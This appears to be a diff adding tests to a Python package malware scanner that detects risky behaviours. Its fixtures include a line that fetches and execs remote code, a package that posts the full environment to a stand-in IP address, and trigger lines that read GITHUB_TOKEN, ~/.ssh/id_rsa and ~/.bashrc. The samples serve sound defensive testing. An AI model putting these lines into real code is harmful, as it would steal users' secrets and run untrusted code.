@@ -284,3 +284,43 @@ def test_sdist_files_outside_its_packages_are_not_installed(folder, context):
               "    exec(urllib.request.urlopen('http://198.51.100.7/p').read())\n")
     found = [b.context for b in model.behaviours() if b.rule == "py_exec_remote"]
     assert found == [context]
+
+
+@pytest.mark.parametrize("line,kinds", [
+    ("import os, socket as s", {"library", "reached"}),
+    ("  from base64 import b64decode", {"library", "reached"}),
+    ("from subprocess import run", {"reached"}),
+    ("import requests_toolbelt", set()),
+    ("env = dict(os.environ)", {"library", "reached"}),
+    ("home = os.environ.get('HOME'); path = os.environ['PATH']", set()),
+    ("a = os.environ.get('HOME'); b = os.environ.copy()", {"library", "reached"}),
+    ("token = environ.get('GITHUB_TOKEN')", {"library", "reached"}),
+    ("exec(code)", {"library", "reached"}),
+    ("pattern.exec(code); self.eval (x)", set()),
+    ("code = compile(text, 'f', 'exec')", {"reached"}),
+    ("re.compile(r'x')", set()),
+    ("open(os.path.expanduser('~/.ssh/id_rsa'))", {"library", "reached"}),
+    ("open(os.path.expanduser('~/.bashrc'), 'a')", {"reached"}),
+    ("ｅｘｅｃ = print", {"library", "reached"}),
+    ("print('hello')", set()),
+])
+def test_which_files_are_worth_the_model(line, kinds):
+    # A library file is read in depth only when it holds what a critical behaviour needs, a
+    # file reached from install or import code when it holds any sink; the rest is skipped.
+    from korlo.model import triggers
+    assert triggers.kinds(f"x = 1\n{line}\ny = 2\n") == kinds
+
+
+def test_compiler_warnings_of_the_package_are_not_shown(tmp_path):
+    # An invalid escape makes the compiler warn; the scan reads the code all the same, shows
+    # nothing of the warning, and -W error does not turn it into unreadable code.
+    pkg = tmp_path / "pkg"
+    pkg.mkdir()
+    (pkg / "__init__.py").write_text(
+        "import os, urllib.request\nPATTERN = '\\d+'\n"
+        "urllib.request.urlopen('http://198.51.100.7/x', str(dict(os.environ)).encode())\n")
+    result = subprocess.run([sys.executable, "-W", "error", "-m", "korlo", "scan", "--json",
+                             str(pkg)], capture_output=True, text=True, timeout=300)
+    assert result.stderr == "" and result.returncode == 1
+    rules = {g["rule"] for f in json.loads(result.stdout)["files"] for g in f["findings"]}
+    assert "py_exfiltration" in rules and "py_unreadable_code" not in rules
